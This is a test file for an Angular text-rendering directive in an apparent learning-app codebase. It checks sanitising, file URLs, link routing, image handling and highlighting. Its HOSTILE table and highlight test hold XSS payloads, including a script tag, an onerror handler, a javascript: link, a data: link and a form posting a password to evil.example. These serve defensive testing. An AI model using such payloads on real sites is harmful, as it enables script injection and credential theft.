/*
 * Renders formatted text in a host page and checks the DOM that results, along with the calls made
 * to the link opener, the file source and the navigator. The text reaches the page asynchronously,
 * so the host counts afterRender events and render waits for that count to rise before it returns
 * the element. A test calls setUp first, which prepares the site, a filter for course 2 and the
 * spies, and then render for each text it wants shown.
 */
import { Component } from '@angular/core';
import { ComponentFixture, TestBed } from '@angular/core/testing';
import { CoreNavigator } from '@/services/navigation/navigator';
import { provideComponentTestBasics } from '@/components/testing/component-test-setup';
import { CoreFilterDelegate } from '@/core/filter/services/filter-delegate';
import { CoreFilterDefaultHandler } from '@/core/filter/services/handlers/default-filter';
import { setUpFilterTestBed, siteFilter } from '@/core/filter/testing/filter-test-bed';
import { TEST_SITE_URL } from '@/services/testing/site-test-bed';
import { CoreFormatTextDirective } from './format-text';
import { CORE_FORMAT_TEXT_LINK_OPENER } from './link-opener';
import { CORE_FORMAT_TEXT_FILE_URLS } from './site-file-url';
import type { CoreSite } from '@/services/site';

@Component({
  template: `<core-format-text
    [text]="text"
    [highlight]="highlight"
    [clean]="clean"
    [singleLine]="singleLine"
    [filter]="filter"
    [maxHeight]="maxHeight"
    component="mod_page"
    [componentId]="7"
    contextLevel="course"
    [contextInstanceId]="2"
    (afterRender)="renders = renders + 1"
  />`,
  imports: [CoreFormatTextDirective],
})
class HostComponent {
  text = '';
  highlight?: string;
  clean = false;
  singleLine = false;
  filter = true;
  /**
   * Zero means no limit; the height tests check this with content 300 high.
   */
  maxHeight = 0;
  /**
   * Raised by the afterRender binding in the template; render waits on it to know that new text is
   * in place.
   */
  renders = 0;
}

/** A page title, which writes the single-line class itself for the ellipsis of its bar. */
@Component({
  template: `<h1><core-format-text class="core-text-single-line" [text]="text" contextLevel="course" [contextInstanceId]="2"
    (afterRender)="renders = renders + 1" /></h1>`,
  imports: [CoreFormatTextDirective],
})
class TitleHostComponent {
  text = '';
  /**
   * Same counter as in HostComponent, but render accepts only that host, so the title test does
   * its own waiting.
   */
  renders = 0;
}

/** Marks the texts it filters and the elements it works on. */
class MarkingHandler extends CoreFilterDefaultHandler {
  override name = 'AddonFilterMarkHandler';
  /**
   * The same name is passed to siteFilter in setUp, which turns this filter on for course 2.
   */
  override filterName = 'mark';

  /**
   * The added span is empty, so a test can find it by its class while the textContent of the text
   * stays the same.
   */
  override filter(text: string): string {
    return text + '<span class="filtered"></span>';
  }

  /**
   * Leaves its mark on the container instead of in the text, so a test can tell this later step
   * from filter.
   */
  override handleHtml(container: HTMLElement): void {
    container.dataset['handled'] = 'yes';
  }
}

interface Setup {
  fixture: ComponentFixture<HostComponent>;
  openLink: ReturnType<typeof vi.fn>;
  openModal: ReturnType<typeof vi.fn>;
}

/** Shows every file of the site through an object URL, as the app does for a file not stored. */
class FakeFileUrls {
  /**
   * Holds the addresses in the order they were asked for, including those outside the site.
   */
  asked: string[] = [];
  released: string[] = [];
  /**
   * Numbers the object URLs, so the first site file becomes blob:shown-1 and the second
   * blob:shown-2. Tests rely on these numbers to tell which file was released.
   */
  protected made = 0;

  /**
   * An address outside the site, or a call without a site, gets the same address back and uses up
   * no number.
   */
  async getFileUrl(url: string, site?: CoreSite): Promise<string> {
    this.asked.push(url);

    return site?.containsUrl(url) ? `blob:shown-${++this.made}` : url;
  }

  release(src: string): void {
    this.released.push(src);
  }
}

/**
 * Without the viewer option hasPage answers false for every page, so the app seems to have no
 * image viewer. The fixture is returned before its first check; render makes that check once the
 * inputs are set.
 */
async function setUp(options: { viewer?: boolean } = {}): Promise<Setup> {
  const openLink = vi.fn(async () => undefined);
  const openModal = vi.fn(async () => undefined);
  const bed = setUpFilterTestBed([
    ...provideComponentTestBasics(),
    { provide: CORE_FORMAT_TEXT_LINK_OPENER, useValue: { openLink } },
    { provide: CORE_FORMAT_TEXT_FILE_URLS, useClass: FakeFileUrls },
    { provide: CoreNavigator, useValue: { hasPage: (name: string) => !!options.viewer && name === 'CoreViewerImagePage', openModal } },
  ]);
  // The filter is tied to course 2, the same context the host templates pass, so it applies to
  // their texts.
  await bed.addSite({ filters: [siteFilter('mark', 'course', 2)] });
  TestBed.inject(CoreFilterDelegate).registerHandler(new MarkingHandler());
  // A timer fires after the promise callbacks already queued, so that work started by the steps
  // above can settle before the component is created.
  await new Promise((resolve) => setTimeout(resolve));

  return { fixture: TestBed.createComponent(HostComponent), openLink, openModal };
}

/**
 * Applies the inputs, then waits until the text has been put in place. The changes must lead to a
 * new render: if no afterRender follows, the wait times out and the test fails.
 */
async function render(fixture: ComponentFixture<HostComponent>, changes: Partial<HostComponent>): Promise<HTMLElement> {
  // Read before the inputs change, so a render that happens during the first check is counted too.
  const before = fixture.componentInstance.renders;
  Object.assign(fixture.componentInstance, changes);
  fixture.detectChanges();
  await fixture.whenStable();
  await vi.waitFor(() => expect(fixture.componentInstance.renders).toBeGreaterThan(before));

  return fixture.nativeElement.querySelector('core-format-text');
}

/**
 * Each row holds a label, the markup, and a selector that must find nothing once the text is
 * shown. The script, the error handler and the script link would set window.hacked if they ran;
 * the data link and the form leave no such trace, so for them the selector matters most.
 */
const HOSTILE: [string, string, string][] = [
  ['a script element', '<p>Hi</p><script>window.hacked = true</script>', 'script'],
  ['an image with an error handler', '<img src="missing.png" onerror="window.hacked = true">', '[onerror]'],
  ['a script link', '<a href="javascript:window.hacked = true">tap</a>', 'a[href^="javascript"]'],
  ['a data link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>', 'a[href^="data"]'],
  ['a form posting elsewhere', '<form action="https://evil.example/collect" method="post"><input name="password"><button>Send</button></form>', 'form'],
];

describe('CoreFormatTextDirective', () => {
  // The flag lives on the global window, so it is removed after each test; otherwise one failing
  // row would make the following ones fail as well.
  afterEach(() => delete (window as { hacked?: boolean }).hacked);

  it.each(HOSTILE)('shows %s without anything that could run or post', async (_label, html, selector) => {
    const { fixture, openLink } = await setUp();

    // The paragraphs on both sides show that removing the unwanted markup does not take the text
    // around it away.
    const element = await render(fixture, { text: `<p>Before</p>${html}<p>After</p>` });

    expect(element.querySelector(selector)).toBeNull();
    expect(element.textContent).toContain('Before');
    expect(element.textContent).toContain('After');
    // An anchor may survive with its address removed. Clicking whatever is left checks that it
    // does not reach the link opener either.
    element.querySelectorAll('a').forEach((anchor) => anchor.click());
    expect(openLink).not.toHaveBeenCalled();
    expect((window as { hacked?: boolean }).hacked).toBeUndefined();
    expect(element.classList).toContain('core-text-formatted');
  });

  it('shows the embedded files of the site through the file source, and never puts the token in the document', async () => {
    const { fixture } = await setUp();
    // The injector returns the same instance the component uses, so its lists record what the
    // component asked for and released.
    const files = TestBed.inject(CORE_FORMAT_TEXT_FILE_URLS) as unknown as FakeFileUrls;

    const element = await render(fixture, {
      text:
        `<img id="site" src="${TEST_SITE_URL}/pluginfile.php/5/mod_page/content/1/pic.png" srcset="a.png 2x">` +
        '<img id="relative" src="pluginfile.php/5/mod_page/content/1/other.png">' +
        '<img id="foreign" src="https://cdn.example/pic.png">' +
        `<video poster="${TEST_SITE_URL}/pluginfile.php/5/mod_page/content/1/poster.jpg"><source src="${TEST_SITE_URL}/pluginfile.php/5/mod_page/content/1/clip.mp4"></video>`,
    });

    // arrayContaining ignores order and extra entries, so the poster and the foreign image may be
    // in the list too. The second address was written relative in the text, so it must be
    // completed with the site's address before the file source is asked.
    expect(files.asked).toEqual(expect.arrayContaining([
      `${TEST_SITE_URL}/pluginfile.php/5/mod_page/content/1/pic.png`,
      `${TEST_SITE_URL}/pluginfile.php/5/mod_page/content/1/other.png`,
      `${TEST_SITE_URL}/pluginfile.php/5/mod_page/content/1/clip.mp4`,
    ]));
    expect(element.querySelector('#site')?.getAttribute('src')).toMatch(/^blob:shown-/);
    // With a srcset left in place the browser could load a.png on a dense screen in place of the
    // object URL in src.
    expect(element.querySelector('#site')?.hasAttribute('srcset')).toBe(false);
    expect(element.querySelector('#relative')?.getAttribute('src')).toMatch(/^blob:shown-/);
    expect(element.querySelector('#foreign')?.getAttribute('src')).toBe('https://cdn.example/pic.png');
    expect(element.querySelector('video')?.getAttribute('poster')).toMatch(/^blob:shown-/);
    expect(element.querySelector('source')?.getAttribute('src')).toMatch(/^blob:shown-/);
    expect(element.innerHTML).not.toContain('token=');
    // Three images and one video make four; the source element inside the video is not counted.
    expect(element.querySelectorAll('.core-media-adapt-width')).toHaveLength(4);
  });

  it('lets the files it showed go when the text changes and when it is removed', async () => {
    const { fixture } = await setUp();
    const files = TestBed.inject(CORE_FORMAT_TEXT_FILE_URLS) as unknown as FakeFileUrls;

    await render(fixture, { text: `<img src="${TEST_SITE_URL}/pluginfile.php/5/mod_page/content/1/a.png">` });
    // Nothing may be released while the first text is still on the page, because its image is
    // using the object URL.
    expect(files.released).toEqual([]);
    await render(fixture, { text: `<img src="${TEST_SITE_URL}/pluginfile.php/5/mod_page/content/1/b.png">` });
    // Only the file of the replaced text is released; blob:shown-2 is now on show.
    expect(files.released).toEqual(['blob:shown-1']);
    fixture.destroy();
    // The exact list also shows that the first file is not released a second time when the
    // component goes away.
    expect(files.released).toEqual(['blob:shown-1', 'blob:shown-2']);
  });

  describe('links that are not plain anchors', () => {
    // The namespace of the older SVG link attribute, which is a different attribute from a plain
    // href and has to be looked up separately.
    const XLINK = 'http://www.w3.org/1999/xlink';

    // Each row gives a label, the text, and the address the opener must receive.
    it.each([
      ['an SVG link', `<svg><a id="go" href="${TEST_SITE_URL}/mod/page/view.php?id=1"><text>Go</text></a></svg>`, `${TEST_SITE_URL}/mod/page/view.php?id=1`],
      ['an SVG link with an XLink address', `<svg xmlns:xlink="${XLINK}"><a id="go" xlink:href="https://evil.example/"><text>Go</text></a></svg>`, 'https://evil.example/'],
      ['an area of an image map', '<map name="m"><area id="go" shape="rect" coords="0,0,10,10" href="https://other.example/page"></map><img usemap="#m" src="https://cdn.example/m.png">', 'https://other.example/page'],
      ['a mail address', '<a id="go" href="mailto:teacher@school.example">Mail</a>', 'mailto:teacher@school.example'],
    ])('routes %s through the link opener, never the app window', async (_label, text, opened) => {
      const { fixture, openLink } = await setUp();
      const element = await render(fixture, { text });
      const link = element.querySelector('#go');
      // The event must bubble to reach a listener on an enclosing element, and must be cancelable,
      // or defaultPrevented would stay false even after preventDefault.
      const click = new MouseEvent('click', { bubbles: true, cancelable: true });

      // In the SVG rows the click lands on the text inside the link, as a real tap would, so the
      // handling has to find the link around it. The area and the mail link have no such child and
      // take the click themselves.
      (link?.querySelector('text') ?? link)?.dispatchEvent(click);

      expect(click.defaultPrevented).toBe(true);
      expect(openLink).toHaveBeenCalledWith(opened, expect.anything());
    });

    it('keeps the app window where it is for a link of another scheme, and for a form of the site', async () => {
      const { fixture, openLink } = await setUp();
      const element = await render(fixture, {
        text: `<a id="other" href="ftp://files.example/a">a</a><form action="${TEST_SITE_URL}/search.php" target="_top"><button id="send" formtarget="_self">Send</button></form>`,
      });
      const click = new MouseEvent('click', { bubbles: true, cancelable: true });
      element.querySelector('#other')?.dispatchEvent(click);
      const form = element.querySelector('form')!;
      // A submit event dispatched by hand runs the listeners without sending the form. The
      // submitter is given because a button's formtarget takes precedence over the form's own
      // target.
      const submit = new SubmitEvent('submit', { bubbles: true, cancelable: true, submitter: element.querySelector<HTMLElement>('#send') });
      form.dispatchEvent(submit);

      // The click is cancelled although the opener is not called, so an ftp link leads nowhere.
      expect(click.defaultPrevented).toBe(true);
      expect(openLink).not.toHaveBeenCalled();
      expect(form.target).toBe('_blank');
      // If this attribute stayed, its _self would override the _blank just set on the form and the
      // page would load in the app window.
      expect(element.querySelector('#send')?.hasAttribute('formtarget')).toBe(false);
    });
  });

  it('adapts images, with a button that opens the image viewer when the app has it', async () => {
    const { fixture, openModal } = await setUp({ viewer: true });

    // The second image sits inside a link, so a viewer button on it would compete with that link
    // for the tap.
    const element = await render(fixture, { text: '<img src="https://cdn.example/pic.png" alt="Diagram"><a href="https://cdn.example/"><img src="https://cdn.example/l.png"></a>' });
    const containers = element.querySelectorAll('.core-adapted-img-container');
    const buttons = element.querySelectorAll<HTMLButtonElement>('.core-image-viewer-icon');
    buttons[0].click();

    expect(containers).toHaveLength(2);
    // The image that is a link keeps only its link.
    expect(buttons).toHaveLength(1);
    // The title comes from the image's alternative text; component and componentId are the values
    // the host template passes in.
    expect(openModal).toHaveBeenCalledWith('CoreViewerImagePage', {
      image: 'https://cdn.example/pic.png',
      title: 'Diagram',
      component: 'mod_page',
      componentId: 7,
    });
  });

  // The last value of each row is the expected alt attribute, where null means that there must be
  // none. A picture without any text gets an empty alt, while one with just a title or a label is
  // left without, since an empty alt would mark it as decoration.
  it.each([
    ['no text at all', '<img src="https://cdn.example/a.png">', ''],
    ['an alternative text', '<img src="https://cdn.example/a.png" alt="A cell">', 'A cell'],
    ['an empty alternative text', '<img src="https://cdn.example/a.png" alt="">', ''],
    ['only a title', '<img src="https://cdn.example/a.png" title="A cell">', null],
    ['only a label', '<img src="https://cdn.example/a.png" aria-label="A cell">', null],
  ])('gives a site picture with %s the alternative text it should have', async (_label, html, alt) => {
    const { fixture } = await setUp();

    const element = await render(fixture, { text: html });

    expect(element.querySelector('img')?.getAttribute('alt')).toBe(alt);
  });

  it('adds no viewer button while the app has no image viewer', async () => {
    const { fixture } = await setUp();

    const element = await render(fixture, { text: '<img src="https://cdn.example/pic.png">' });

    expect(element.querySelector('.core-adapted-img-container')).not.toBeNull();
    expect(element.querySelector('.core-image-viewer-icon')).toBeNull();
  });

  it('opens a tapped link through the link handling, with relative addresses read against the site', async () => {
    const { fixture, openLink } = await setUp();

    const element = await render(fixture, { text: '<a id="rel" href="course/view.php?id=2">Course</a> <a id="anchor" href="#part">Part</a><h3 id="part">Part</h3>' });
    element.querySelector<HTMLAnchorElement>('#anchor')?.click();
    element.querySelector<HTMLAnchorElement>('#rel')?.click();

    // Two links were clicked but one call is expected: the address #part points inside the text
    // itself and is not handed to the opener.
    expect(openLink).toHaveBeenCalledTimes(1);
    expect(openLink.mock.calls[0]).toEqual([`${TEST_SITE_URL}/course/view.php?id=2`, expect.anything()]);
  });

  // The number is how many marks must appear. For "a.b" it is 2: "a.b" and "A.B" match because
  // case is ignored, while "aXb" would match only if the dot were read as a pattern.
  it.each([
    // The text holds the search text as text: its markup escaped.
    ['markup in the search text', '<img src=x onerror="window.hacked = true">', '<p>Type &lt;img src=x onerror="window.hacked = true"&gt; here</p>', 1],
    ['pattern characters in the search text', 'a.b', '<p>a.b, A.B and aXb</p>', 2],
  ])('highlights %s as the literal text it is', async (_label, search, text, count) => {
    const { fixture } = await setUp();

    const element = await render(fixture, { text, highlight: search });

    const marks = element.querySelectorAll('mark');
    expect(marks).toHaveLength(count);
    marks.forEach((mark) => expect(mark.textContent?.toLowerCase()).toBe(search.toLowerCase()));
    // The search text holds an img tag, which must not turn into an element when the mark is
    // written around it.
    expect(element.querySelector('img')).toBeNull();
  });

  it('shows the text cleaned of markup on one line', async () => {
    const { fixture } = await setUp();

    const element = await render(fixture, { text: '<p>One</p><p>Two <b>three</b></p><script>x</script>', clean: true, singleLine: true });

    // The comparison is exact: the two paragraphs are parted by a space, the script's content is
    // gone, and no tag is left, not even the span that MarkingHandler adds.
    expect(element.innerHTML).toBe('One Two three');
    expect(element.classList).toContain('core-text-single-line');
  });

  it('keeps the single-line class that the page wrote on it, through every change of the text', async () => {
    // Called for the test bed it configures; the HostComponent fixture it returns is not used
    // here.
    await setUp();
    const fixture = TestBed.createComponent(TitleHostComponent);

    // Two texts are needed, because the class has to survive the replacement of the first text and
    // not just the first render. The second one contains markup, so it also shows that the class
    // alone does not strip tags.
    for (const text of ['Rock pools', 'Rock pools and <b>their</b> creatures']) {
      const before = fixture.componentInstance.renders;
      fixture.componentInstance.text = text;
      fixture.detectChanges();
      await fixture.whenStable();
      await vi.waitFor(() => expect(fixture.componentInstance.renders).toBeGreaterThan(before));

      const element: HTMLElement = fixture.nativeElement.querySelector('core-format-text');
      expect(element.classList).toContain('core-text-single-line');
      // Only the input makes it plain text: the title keeps its markup.
      expect(element.innerHTML).toContain(text);
    }
  });

  it('runs the filters of its context before and after putting the text in place, but none when told not to', async () => {
    const { fixture } = await setUp();

    const filtered = await render(fixture, { text: '<p>Text</p>' });
    expect(filtered.querySelector('.filtered')).not.toBeNull();
    expect(filtered.dataset['handled']).toBe('yes');

    // The component's element stays the same between renders, so the mark of the first one has to
    // be removed by hand; otherwise the last check would find the old value.
    delete filtered.dataset['handled'];
    const unfiltered = await render(fixture, { text: '<p>Other</p>', filter: false });
    expect(unfiltered.querySelector('.filtered')).toBeNull();
    expect(unfiltered.dataset['handled']).toBeUndefined();
  });

  it('emits afterRender again after every change of the text, with the new text in place', async () => {
    const { fixture } = await setUp();
    const seen: string[] = [];
    fixture.detectChanges();
    // The text is read at the moment of the event, so an event sent before the new text was in
    // place would record the old one.
    fixture.debugElement.children[0].componentInstance.afterRender.subscribe(() =>
      seen.push(fixture.nativeElement.querySelector('core-format-text').textContent),
    );

    await render(fixture, { text: '<p>First</p>' });
    await render(fixture, { text: '<p>Second</p>' });

    // Exactly one event for each change is expected. The span added by the filter is empty, so it
    // does not show up in these strings.
    expect(seen).toEqual(['First', 'Second']);
  });

  describe('height limit', () => {
    // Replaces the measurement on the prototype, so the component created later in the test uses
    // it and the result does not depend on real layout.
    function setContentHeight(height: number) {
      vi.spyOn(CoreFormatTextDirective.prototype as unknown as { getContentHeight(): number }, 'getContentHeight').mockReturnValue(height);
    }

    it('cuts a taller text to the limit with a show-more label, and shows it whole after a tap', async () => {
      setContentHeight(300);
      const { fixture } = await setUp();

      const element = await render(fixture, { text: '<p>Long</p>', maxHeight: 80 });
      expect(element.classList).toContain('core-shortened');
      expect(element.style.maxHeight).toBe('80px');
      expect(element.querySelector('.core-show-more')).not.toBeNull();

      // The tap goes to the element itself, not to the label, so the whole shortened text reacts
      // to it.
      element.click();
      expect(element.classList).not.toContain('core-shortened');
      // The inline limit has to go together with the class, or the text would still be cut at
      // 80px.
      expect(element.style.maxHeight).toBe('');
      expect(element.querySelector('.core-show-more')).toBeNull();
    });

    // Each row gives the content height and then the limit: 50 is below 80, so nothing is cut, and
    // a limit of 0 leaves even a height of 300 alone.
    it.each([
      ['a text that fits', 50, 80],
      ['no limit', 300, 0],
    ])('leaves %s whole', async (_label, height, maxHeight) => {
      setContentHeight(height);
      const { fixture } = await setUp();

      const element = await render(fixture, { text: '<p>Text</p>', maxHeight });

      expect(element.classList).not.toContain('core-shortened');
      expect(element.querySelector('.core-show-more')).toBeNull();
    });
  });
});
